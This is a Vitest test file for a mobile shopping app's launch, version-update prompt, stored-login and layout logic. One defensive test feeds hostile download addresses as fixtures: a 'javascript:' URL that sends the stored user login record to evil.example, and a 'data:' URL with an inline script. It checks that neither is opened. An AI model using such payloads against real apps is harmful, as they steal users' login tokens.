import { describe, expect, it } from 'vitest'
import { openApp } from '@/test/harness'
import { versionInfo } from '@/mocks/handlers/core'
import { samplePage } from '@/mocks/samplePages'
import { overridePath } from '@/mocks/faults'
import { useAppStore } from '@/store'
import { getStorageSync } from '@/runtime/storage'
import { computeLayout, globalData, layout } from './globalData'
import { msg } from './api'

describe('launch', () => {
  it('counts wish-list additions on the badge of "我的"', async () => {
    const app = await openApp()
    // Launch listens for this app-wide event and ignores its payload, so each emit adds one
    // whatever it carries.
    app.emit('wishListChange', {})
    app.emit('wishListChange', {})
    await app.settle()
    expect(globalData.shopcart).toBe(2)
    const me = app.find('[data-tab="/pages/tabbar/me/me"] .tab-bar__badge')
    expect(me?.textContent).toBe('2')
  })

  it.each([
    ['the same version text asks nothing', '1.2.1', false],
    ['a trailing blank differs and asks', '1.2.1 ', true],
    ['an older version asks too', '1.0.0', true],
  ])('%s', async (_name, backend, asks) => {
    Object.assign(versionInfo(), { version_ios: backend })
    const app = await openApp('/pages/tabbar/home/home', { device: { version: '1.2.1', os: 'iOS' } })
    await app.waitFor(() => expect(globalData.currentVersion).toBe('1.2.1'))
    await app.settle()
    expect(app.modals().some((m) => m.title === '更新提示')).toBe(asks)
    if (asks) {
      expect(app.modals()[0]).toEqual({ title: '更新提示', content: '新版本发布，是否更新?' })
      await app.confirmModal()
      expect(app.device.called('openURL')).toEqual([[samplePage('download.html?platform=ios')]])
    }
  })

  it('takes the Android version and address on any system other than iOS', async () => {
    Object.assign(versionInfo(), { version_ios: '1.2.1', version_android: '2.0.0' })
    const app = await openApp('/pages/tabbar/home/home', { device: { os: 'Android' } })
    await app.waitFor(() => expect(app.modals()).toHaveLength(1))
    await app.confirmModal()
    expect(app.device.called('openURL')).toEqual([[samplePage('download.html?platform=android')]])
  })

  it.each([
    ['javascript:', 'javascript:fetch("https://evil.example/?"+localStorage.getItem("velumo:userinfo"))'],
    ['data:', 'data:text/html,<script>alert(1)</script>'],
    ['http:', 'http://example.com/velumo/ios'],
  ])('"更新" with a %s download address opens nothing and says it cannot', async (_kind, address) => {
    // Guards: the download address went straight to the phone, which ran a "javascript:" one in the app's page.
    Object.assign(versionInfo(), { version_ios: '9.9.9', ios_url: address })
    const app = await openApp('/pages/tabbar/home/home', { device: { version: '1.2.1', os: 'iOS' } })
    await app.waitFor(() => expect(app.modals().some((m) => m.title === '更新提示')).toBe(true))
    await app.confirmModal()
    await app.settle()
    expect(app.device.called('openURL')).toEqual([])
    expect(app.toasts()).toContain('无法打开该链接')
  })

  it('asks nothing when the version check is refused or fails', async () => {
    // Launch swallows a failed version check, so the entry screen must still open with no modal
    // over it.
    overridePath('/main/versionCheck', { kind: 'status', status: 500 })
    const app = await openApp()
    await app.settle()
    expect(app.modals()).toEqual([])
    expect(app.route()).toBe('/pages/tabbar/home/home')
  })

  it('restores a stored login record at start without asking the backend', async () => {
    const app = await openApp('/pages/tabbar/home/home', { login: { token: 'old-token', nickname: '旧账号' } })
    expect(app.store.hasLogin).toBe(true)
    expect(app.store.userinfo.token).toBe('old-token')
    await app.settle()
    // The record is taken from storage as it stands, so no user request may be needed to confirm
    // it.
    expect(app.requests.some((r) => r.path.startsWith('/user/'))).toBe(false)
    // The entry screen's first requests already carry the restored token.
    const withToken = app.requests.filter((r) => 'token' in r.fields)
    // Only requests that have a token field are compared; those sent without one are left out by
    // the filter.
    expect(withToken.every((r) => r.fields.token === 'old-token')).toBe(true)
  })

  // Regression: a record stored without a token counted as signed in for good, while every
  // lottery screen answered "请先登录".
  it.each([
    ['no token', { nickname: '无令牌', hasLogin: true }],
    ['an empty token', { token: '', hasLogin: true }],
  ])('counts a stored record with %s as signed out and removes it', async (_name, record) => {
    // The stored hasLogin flag is not enough: the store's login turns down a record without a
    // usable token, and launch then removes it from storage, so the next start does not meet it
    // again.
    const app = await openApp('/pages/tabbar/home/home', { login: record })
    expect(app.store.hasLogin).toBe(false)
    expect(app.store.userinfo).toEqual({})
    expect(getStorageSync('userinfo')).toBeUndefined()
  })

  it('sets the layout metrics once the system information arrives', async () => {
    await openApp('/pages/tabbar/home/home', {
      device: { info: { statusBarHeight: 24, windowWidth: 375, windowHeight: 812, platform: 'android' } },
    })
    expect(layout).toMatchObject({
      StatusBar: 24,
      CustomBar: 74,
      WindowHight: 812,
      CustomHight: 738,
      CustomTop: 148,
      CustomTop2: 208,
      Platform: 'android',
    })
  })
})

describe('layout metrics', () => {
  // The platform is matched case-sensitively before it is lowercased for the result, so "android"
  // gives 20 + 50 = 70 while "Android" takes the other branch, 20 + 45 = 65.
  it.each([
    ['android', 70],
    ['Android', 65],
    ['ios', 65],
  ])('platform "%s" gives CustomBar %i for a 20 px status bar', (platform, bar) => {
    const m = computeLayout({ statusBarHeight: 20, windowWidth: 375, windowHeight: 667, platform })
    expect(m.CustomBar).toBe(bar)
    expect(m.Platform).toBe(platform.toLowerCase())
  })
})

describe('store and $api', () => {
  it('login twice keeps and stores the second record; logout forgets it', async () => {
    await openApp()
    const store = useAppStore()
    store.login({ token: 'a', nickname: '一' })
    store.login({ token: 'b', nickname: '二' })
    // Neither record passed in has hasLogin; login adds it, both in the store and in storage.
    expect(store.userinfo).toEqual({ token: 'b', nickname: '二', hasLogin: true })
    expect(getStorageSync('userinfo')).toEqual({ token: 'b', nickname: '二', hasLogin: true })
    store.logout()
    expect(store.hasLogin).toBe(false)
    expect(store.userinfo.token).toBeUndefined()
    expect(getStorageSync('userinfo')).toBeUndefined()
  })

  it('agreement sets the flag and stores true', async () => {
    await openApp()
    useAppStore().agreement()
    expect(getStorageSync('agreement')).toBe(true)
  })

  // Any falsy value is silent, so the number 0 shows nothing, while the text "0" is a non-empty
  // string and is shown.
  it.each([
    ['', []],
    [undefined, []],
    [0, []],
    ['0', ['0']],
    ['保存成功', ['保存成功']],
  ])('msg(%j) shows %j', async (text, shown) => {
    const app = await openApp()
    msg(text)
    expect(app.toasts()).toEqual(shown)
  })

  it('isLogin offers the sign-in screen only when signed out', async () => {
    const app = await openApp('/pages/tabbar/home/home', {
      screens: { '/pages/me/login/login': { render: () => 'login' } },
    })
    const { isLogin } = await import('./api')
    isLogin()
    await app.settle()
    expect(app.modals()).toEqual([{ title: '登录提示', content: '请登录后，在进行操作' }])
    await app.confirmModal()
    await app.waitFor(() => expect(app.route()).toBe('/pages/me/login/login'))
  })
})
